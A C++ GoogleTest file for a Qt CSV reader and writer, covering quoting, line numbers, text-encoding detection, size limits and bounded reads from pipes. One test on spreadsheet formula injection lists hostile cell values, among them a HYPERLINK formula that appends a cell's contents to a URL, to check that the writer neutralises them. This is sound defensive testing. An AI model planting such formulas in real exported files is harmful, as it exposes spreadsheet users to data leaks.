/*
 * Tests for the CSV reading and writing in files::. parseCsv turns a whole text into records,
 * while forEachCsvRecord hands each record to a callback and returns a problem text that is empty
 * when the read succeeds. decodeText and encodeText choose a text encoding and report it through
 * an out-parameter. csvLine, csvField and csvTextField write fields, and csvTextValue undoes
 * csvTextField. readCsvFile and readAtMost limit how many bytes are taken from a file or a device.
 */
#include <gtest/gtest.h>

#include <QBuffer>
#include <QFile>
#include <thread>
#include <unistd.h>

#include "platform/files/Csv.h"
#include "platform/files/ReadLimits.h"
#include "tests/support/TempDir.h"

namespace {

// Flattens records into one string so a whole parse is compared in one expectation. Fields are
// joined by '|' and records by " / ". An empty record joins to nothing, so "a\r\n\r\nb" shows as
// "a /  / b" with two spaces.
QString show(const QList<QStringList>& records) {
  QStringList lines;
  for (const QStringList& r : records) lines << r.join(QLatin1Char('|'));
  return lines.join(QLatin1String(" / "));
}

}  // namespace

TEST(Csv, SpreadsheetQuotingSeparatorsAndLineEnds) {
  struct Case {
    const char* text;
    const char* records;  // fields joined by |, records by " / "
  };
  // Both ";" and a tab split fields by default. A quote inside an unquoted field is kept as text.
  // A blank before an opening quote is dropped ("a; \"b;c\"" gives "b;c"). A trailing separator
  // yields an empty last field. A quote left open discards its record but keeps the ones before
  // it.
  const Case cases[] = {
      {"a;b;c", "a|b|c"},
      {"a;b\r\nc;d\r\n", "a|b / c|d"},
      {"a;b\nc;d", "a|b / c|d"},
      {"a;b\rc;d", "a|b / c|d"},
      {"a\tb;c", "a|b|c"},
      {"\"Meier; Anna\";x", "Meier; Anna|x"},
      {"\"Zeile 1\r\nZeile 2\";x\r\ny", "Zeile 1\r\nZeile 2|x / y"},
      {"\"Er sagte \"\"Hallo\"\"\";x", "Er sagte \"Hallo\"|x"},
      {"\"\";x;", "|x|"},
      {"a \"b\" c;d", "a \"b\" c|d"},
      {"a; \"b;c\"", "a|b;c"},
      {"x\n\"offen;bis zum Ende", "x"},
      {"a\r\n\r\nb", "a /  / b"},
  };
  for (const Case& c : cases)
    EXPECT_EQ(show(files::parseCsv(QString::fromUtf8(c.text))), QString::fromUtf8(c.records)) << c.text;
  // An empty text yields no records at all, not one empty record.
  EXPECT_TRUE(files::parseCsv(QString()).isEmpty());
  // Passing "," as the only separator means ';' stays inside the field.
  EXPECT_EQ(show(files::parseCsv(QStringLiteral("a,b;c"), QStringLiteral(","))), QStringLiteral("a|b;c"));
}

TEST(Csv, AQuoteNeverClosedEndsTheReadingWithTheLineItOpensIn) {
  QStringList visited;
  const QString problem = files::forEachCsvRecord(QStringLiteral("a;b\r\n\"c\r\nd\";e\r\nf;\"g\nh;i\r\nj"),
                                                  QStringLiteral(";"), [&visited](const QStringList& r) {
                                                    visited << r.join(QLatin1Char('|'));
                                                    return true;
                                                  });
  EXPECT_EQ(visited, QStringList({"a|b", "c\r\nd|e"}));
  EXPECT_EQ(problem, files::unclosedQuoteText(4));
  EXPECT_TRUE(problem.contains(QStringLiteral("Zeile 4"))) << problem.toStdString();
}

// What a grade table needs of the reader: records told with the line they begin in (a quoted field
// over two lines moves the next record's line on), whatever the line ends; a table a spreadsheet saved
// with commas read with "," alone, its commas inside quotes kept.
TEST(Csv, RecordsAreToldWithTheLineTheyBeginIn) {
  struct Case {
    const char* text;
    const char* separators;
    const char* records;  // "line:fields joined by |", records joined by " / "
  };
  const Case cases[] = {
      {"Name;Note\r\nAdler;2\r\n\r\nBeck;3", ";\t", "1:Name|Note / 2:Adler|2 / 3: / 4:Beck|3"},
      {"Name;Text\n\"zwei\nZeilen\";x\nBeck;y", ";\t", "1:Name|Text / 2:zwei\nZeilen|x / 4:Beck|y"},
      {"Name;Text\r\n\"zwei\r\nZeilen\";x\r\nBeck;y\r\n", ";\t", "1:Name|Text / 2:zwei\r\nZeilen|x / 4:Beck|y"},
      {"Name\rAdler\rBeck", ";\t", "1:Name / 2:Adler / 3:Beck"},
      {"Name,Note,Text\n\"Adler, Anna\",2,\"gut; sehr\"\n", ",", "1:Name|Note|Text / 2:Adler, Anna|2|gut; sehr"},
      {"Name\tNote\nAdler\t2-", ";\t", "1:Name|Note / 2:Adler|2-"},
  };
  for (const Case& c : cases) {
    QStringList records;
    const QString problem = files::forEachCsvRecord(QString::fromUtf8(c.text), QString::fromUtf8(c.separators),
                                                    [&records](const QStringList& r, qsizetype line) {
                                                      records << QString::number(line) + ":" + r.join(QLatin1Char('|'));
                                                      return true;
                                                    });
    EXPECT_TRUE(problem.isEmpty()) << c.text;
    EXPECT_EQ(records.join(QLatin1String(" / ")), QString::fromUtf8(c.records)) << c.text;
  }
}

TEST(Csv, EncodingIsToldFromTheBytes) {
  struct Case {
    QByteArray bytes;
    files::TextEncoding encoding;
  };
  const QString text = QStringLiteral("Müller;Jürgen;Straße");
  // The Cp1252 bytes are not valid UTF-8, so the encoding must be recognised from the bytes. The
  // UTF-16 case is the string's code units placed after an FF FE mark.
  const Case cases[] = {
      {text.toUtf8(), files::TextEncoding::Utf8},
      {QByteArray("\xEF\xBB\xBF") + text.toUtf8(), files::TextEncoding::Utf8Bom},
      {QByteArray("M\xFCller;J\xFCrgen;Stra\xDF" "e"), files::TextEncoding::Cp1252},
      {QByteArray("\xFF\xFE") + QByteArray(reinterpret_cast<const char*>(text.utf16()), text.size() * 2),
       files::TextEncoding::Utf16},
  };
  for (const Case& c : cases) {
    // The encoding starts at Utf8 on every pass, so each non-UTF-8 case passes only if decodeText
    // overwrites it.
    files::TextEncoding e = files::TextEncoding::Utf8;
    EXPECT_EQ(files::decodeText(c.bytes, &e), text) << int(c.encoding);
    EXPECT_EQ(e, c.encoding);
  }
  // The euro sign of Windows-1252.
  EXPECT_EQ(files::decodeText(QByteArray("5 \x80")), QStringLiteral("5 €"));
}

TEST(Csv, WrittenFieldsReadBackWhateverTheyHold) {
  const QStringList values = {QStringLiteral("Meier; Anna"), QStringLiteral("\"Spitzname\""),
                              QStringLiteral("Zeile 1\r\nZeile 2"), QStringLiteral(" Blank "), QString(),
                              QStringLiteral("Öztürk"), QStringLiteral("Şahin")};
  const QString line = files::csvLine(values);
  EXPECT_TRUE(line.endsWith(QLatin1String("\r\n")));
  // A second line is appended so the CRLF ending the first line must separate the records. The
  // empty value, the embedded CRLF and the outer blanks must all come back unchanged.
  const QList<QStringList> back = files::parseCsv(line + files::csvLine({QStringLiteral("x")}));
  ASSERT_EQ(back.size(), 2);
  EXPECT_EQ(back.at(0), values);
  EXPECT_EQ(files::csvField(QStringLiteral("schlicht")), QStringLiteral("schlicht"));
  // A spreadsheet splits at commas and tabs too unless told otherwise.
  EXPECT_EQ(files::csvField(QStringLiteral("Weg 8, 2. OG")), QStringLiteral("\"Weg 8, 2. OG\""));
  EXPECT_EQ(files::csvField(QStringLiteral("a\tb")), QStringLiteral("\"a\tb\""));

  // Windows-1252 while every letter fits, else UTF-8 with its mark.
  files::TextEncoding e = files::TextEncoding::Utf8;
  // Every letter here fits Windows-1252, so one byte per character is written. Reusing e in the
  // next call shows it is overwritten, not accumulated.
  EXPECT_EQ(files::encodeText(QStringLiteral("Öztürk €"), &e), QByteArray("\xD6zt\xFCrk \x80"));
  EXPECT_EQ(e, files::TextEncoding::Cp1252);
  const QByteArray utf8 = files::encodeText(QStringLiteral("Şahin"), &e);
  EXPECT_EQ(e, files::TextEncoding::Utf8Bom);
  EXPECT_EQ(files::decodeText(utf8), QStringLiteral("Şahin"));
}

// A text a spreadsheet would take for a formula ("=" first, or "+", "-", "@" before what is no number;
// quoted too) is written with an apostrophe before it, which a spreadsheet shows as text, and comes back
// as it was. A telephone number with "+" first is a number to a spreadsheet: every reader of the file
// showed "'+49 …" while it had the apostrophe.
TEST(Csv, FormulaLikeTextsAreWrittenAsTextAndReadBackAsTheyWere) {
  // "=", "@" and "+"/"-" before non-numeric text get an apostrophe and quotes. Number-like texts
  // such as "+49 351 1", "-5", "-" or "+-" are quoted without an apostrophe, while "@5" is left as
  // it is. A text that already starts with an apostrophe gets one more, so csvTextValue strips
  // exactly one. "'s Hertogenbosch" is left untouched.
  const std::pair<QString, QString> faelle[] = {
      {"=1+1", "\"'=1+1\""},
      {"=HYPERLINK(\"http://x/?\"&A1)", "\"'=HYPERLINK(\"\"http://x/?\"\"&A1)\""},
      {"@SUM(A1)", "\"'@SUM(A1)\""},
      {"+49 351 1", "\"+49 351 1\""},
      {"+49 371 5551234", "\"+49 371 5551234\""},
      {"-5", "\"-5\""},
      {"-1,5", "\"-1,5\""},
      {"+49-371-555", "\"'+49-371-555\""},
      {"+49 (371) 555", "\"'+49 (371) 555\""},
      {"+ 49", "\"'+ 49\""},
      {"-A1", "\"'-A1\""},
      {"@5", "@5"},
      {"'+49 351 1", "\"''+49 351 1\""},
      {"-2+3", "\"'-2+3\""},
      {"'=schon", "\"''=schon\""},
      {"''@", "\"'''@\""},
      {"-", "\"-\""},
      {"+-", "\"+-\""},
      {"'s Hertogenbosch", "'s Hertogenbosch"},
      {"2-", "\"2-\""},
      {"Weg 8", "Weg 8"},
  };
  for (const auto& [wert, geschrieben] : faelle) {
    SCOPED_TRACE(wert.toStdString());
    EXPECT_EQ(files::csvTextField(wert), geschrieben);
    // Each written field is one record on its own line. csvTextValue must return the original
    // value, including any apostrophe the value had before it was written.
    const QList<QStringList> zurueck = files::parseCsv(files::csvTextField(wert) + QStringLiteral("\r\n"));
    ASSERT_EQ(zurueck.size(), 1);
    EXPECT_EQ(files::csvTextValue(zurueck.at(0).value(0)), wert);
  }
}

TEST(Csv, FilesThatCannotBeReadOrAreTooLargeAreRefused) {
  test::TempDir dir;
  QList<QStringList> records;
  QString error;
  // A missing file returns false and a non-empty error.
  EXPECT_FALSE(files::readCsvFile(dir.file("fehlt.csv"), records, &error));
  EXPECT_FALSE(error.isEmpty());
  const QString path = dir.file("gross.csv");
  QFile f(path);
  ASSERT_TRUE(f.open(QIODevice::WriteOnly));
  f.write(QByteArray(100, 'x'));
  f.close();
  // The last argument caps the size at 50 bytes, so the 100-byte file is refused. The default
  // limit accepts it, and with no line end it reads as one record.
  EXPECT_FALSE(files::readCsvFile(path, records, &error, QStringLiteral(";"), 50));
  EXPECT_TRUE(files::readCsvFile(path, records, &error));
  ASSERT_EQ(records.size(), 1);
}

// What a reader takes of a file is bounded, also from a pipe, which tells no size.
TEST(Csv, ReadingStopsAtTheBoundWhateverTheDevice) {
  // Each line is 13 bytes, so 200000 of them make 2,600,000 bytes. This is far more than a pipe
  // buffers, so the writer blocks until the reader takes data.
  const QByteArray text = QByteArray("Name;Vorname\n").repeated(200000);  // 2.6 MB
  const struct {
    qint64 start;
    qint64 max;
    qint64 read;
  } cases[] = {{0, 100, 100}, {0, 1LL << 40, text.size()}, {10, 1LL << 40, text.size() - 10}, {0, 0, 0},
               {0, text.size() - 1, text.size() - 1}};
  for (const auto& c : cases)
    for (const bool pipe : {false, true}) {
      SCOPED_TRACE(testing::Message() << c.start << " " << c.max << (pipe ? " pipe" : " file"));
      QByteArray data = text;
      QBuffer buffer(&data);
      QFile end;
      int fds[2] = {-1, -1};
      std::thread writer;
      if (pipe) {
        ASSERT_EQ(::pipe(fds), 0);
        // The writer runs on its own thread because a full pipe blocks write until the test reads.
        writer = std::thread([&] {
          for (qsizetype at = 0; at < text.size();) {
            const ssize_t n = ::write(fds[1], text.constData() + at, size_t(text.size() - at));
            if (n <= 0) break;
            at += n;
          }
          ::close(fds[1]);
        });
        // AutoCloseHandle lets the QFile close the read end when it goes away.
        ASSERT_TRUE(end.open(fds[0], QIODevice::ReadOnly, QFile::AutoCloseHandle));
      } else {
        ASSERT_TRUE(buffer.open(QIODevice::ReadOnly));
      }
      QIODevice& device = pipe ? static_cast<QIODevice&>(end) : buffer;
      EXPECT_EQ(device.isSequential(), pipe);
      device.read(c.start);
      const QByteArray read = files::readAtMost(device, c.max);
      EXPECT_EQ(read.size(), c.read);
      EXPECT_EQ(read, text.mid(c.start, c.read));
      if (pipe) {
        // Without draining, the writer would stay blocked in write and join would never return.
        end.readAll();  // what the bound left, so the writer ends
        writer.join();
      }
    }
}
